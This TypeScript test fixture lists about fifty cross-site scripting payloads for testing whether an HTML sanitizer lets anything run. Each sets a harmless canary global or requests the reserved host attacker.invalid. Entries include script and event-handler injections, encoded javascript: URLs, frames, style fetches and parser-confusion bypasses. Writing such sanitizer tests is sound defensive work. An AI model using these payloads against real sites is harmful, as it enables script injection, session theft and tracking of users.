/**
 * Descriptions written to break out of the page that shows them: scripts, handlers, script addresses in every
 * spelling, frames, styles that fetch, markup that changes shape when parsed. Each payload that manages to run
 * sets `top.__canary`, and each that manages a request asks `attacker.invalid`, so a page test can tell from the
 * global and from the requests it sees whether anything got through.
 */
export const CANARY_GLOBAL = '__canary';
/**
 * The `.invalid` top-level domain is reserved and never resolves, so a request that gets out
 * reaches no real server but can still be recognised by its host.
 */
export const ATTACKER_HOST = 'attacker.invalid';

/**
 * Holds no spaces, quotes or angle brackets, so it fits script text, quoted attributes and bare
 * ones such as `onload=top.__canary=1` without ending them early. `top` reaches the outermost
 * window, so a payload running in a nested `srcdoc` frame marks the same global as one in the
 * page. The name is written out here, so it must change together with `CANARY_GLOBAL`.
 */
const RUN = 'top.__canary=1';
/**
 * Repeats the host name, so it must stay equal to `ATTACKER_HOST` for requests to be matched. It
 * has no trailing slash; entries add their own path, as in `/x.js`.
 */
const FETCH = 'https://attacker.invalid';

/**
 * Many entries rely on browsers and simple filters reading the same text differently, so keep
 * their odd spelling exact. Deleting `<script>` from `<scr<script>ipt>` joins the rest into a new
 * `<script>`. In `java\nscript:` the template literal yields a real line break, which URL parsing
 * strips. A browser ends the comment at `<!-->` and sees the image after it, while a search for
 * the next `-->` runs to the end. The base64 entry is a fixed literal that edits to `RUN` do not
 * reach. The vbscript and local picture entries use neither `RUN` nor `FETCH`, so only the
 * resulting markup tells how they fared.
 */
export const HOSTILE_HTML: readonly (readonly [name: string, html: string])[] = [
  ['script element', `<script>${RUN}</script>`],
  ['script from elsewhere', `<SCRIPT SRC=${FETCH}/x.js></SCRIPT>`],
  ['error handler', `<img src=x onerror="${RUN}">`],
  ['upper-case handler', `<img src="x" ONERROR=${RUN}>`],
  ['load handler on body', `<body onload=${RUN}>`],
  ['svg load handler', `<svg onload=${RUN}>`],
  ['script inside svg', `<svg><script>${RUN}</script></svg>`],
  [
    'svg link to a script address',
    `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">x</text></a></svg>`,
  ],
  ['mathml style confusion', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`],
  ['script address', `<a href="javascript:${RUN}">x</a>`],
  ['mixed-case script address', `<a href="JaVaScRiPt:${RUN}">x</a>`],
  ['one encoded letter', `<a href="java&#115;cript:${RUN}">x</a>`],
  [
    'wholly encoded scheme',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">x</a>`,
  ],
  ['hex entity and named colon', `<a href="&#x6A;avascript&colon;${RUN}">x</a>`],
  ['leading space', `<a href=" javascript:${RUN}">x</a>`],
  ['tab inside the scheme', `<a href="jav&#x09;ascript:${RUN}">x</a>`],
  ['newline inside the scheme', `<a href="java\nscript:${RUN}">x</a>`],
  ['html data address', `<a href="data:text/html,<script>${RUN}</script>">x</a>`],
  [
    'base64 html data address',
    `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19jYW5hcnk9MTwvc2NyaXB0Pg==">x</a>`,
  ],
  ['vbscript address', '<a href="vbscript:msgbox(1)">x</a>'],
  ['frame with a script address', `<iframe src="javascript:${RUN}"></iframe>`],
  ['frame with srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['frame from elsewhere', `<iframe src="${FETCH}/"></iframe>`],
  ['nested frames', `<iframe srcdoc="<iframe srcdoc='<script>${RUN}</script>'></iframe>"></iframe>`],
  ['object with a script address', `<object data="javascript:${RUN}"></object>`],
  ['embed from elsewhere', `<embed src="${FETCH}/x.swf">`],
  ['style attribute fetching', `<div style="background:url(${FETCH}/bg.png)">x</div>`],
  ['style expression', `<div style="width:expression(${RUN})">x</div>`],
  ['style element fetching', `<style>body{background:url(${FETCH}/s.png)}</style>`],
  ['style import', `<style>@import '${FETCH}/x.css';</style>`],
  ['stylesheet link', `<link rel="stylesheet" href="${FETCH}/x.css">`],
  ['refresh to a script address', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['form posting elsewhere', `<form action="${FETCH}/"><input name="q"><button>go</button></form>`],
  ['base address', `<base href="${FETCH}/"><img src="/x.png">`],
  ['picture from elsewhere', `<img src="${FETCH}/track.png">`],
  ['srcset from elsewhere', `<img srcset="${FETCH}/a.png 2x">`],
  ['svg picture with a handler', `<img src="data:image/svg+xml,<svg onload=${RUN}>">`],
  ['video source handler', `<video><source onerror="${RUN}"></video>`],
  ['audio error handler', `<audio src=x onerror=${RUN}>`],
  ['details toggle', `<details open ontoggle=${RUN}>`],
  ['autofocus handler', `<input autofocus onfocus=${RUN}>`],
  ['marquee start', `<marquee onstart=${RUN}>x</marquee>`],
  ['markup inside an attribute', `<p title="</p><img src=x onerror=${RUN}>">x</p>`],
  ['noscript parsing difference', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['comment trick', `<!--><img src=x onerror=${RUN}>-->`],
  ['broken attribute quotes', `<img """><script>${RUN}</script>">`],
  ['split script tag', `<scr<script>ipt>${RUN}</script>`],
  ['template content', `<template><script>${RUN}</script></template>`],
  ['xmp raw text', `<xmp><img src=x onerror=${RUN}></xmp>`],
  ['table background address', `<table><td background="javascript:${RUN}">x</td></table>`],
  ['attribute breakout', `"><img src=x onerror=${RUN}>`],
  ['handler on an internal link', `<a href="internal://5" onclick="${RUN}">x</a>`],
  ['local picture route climbing out', '<img src="/local-files/../../api/x">'],
];
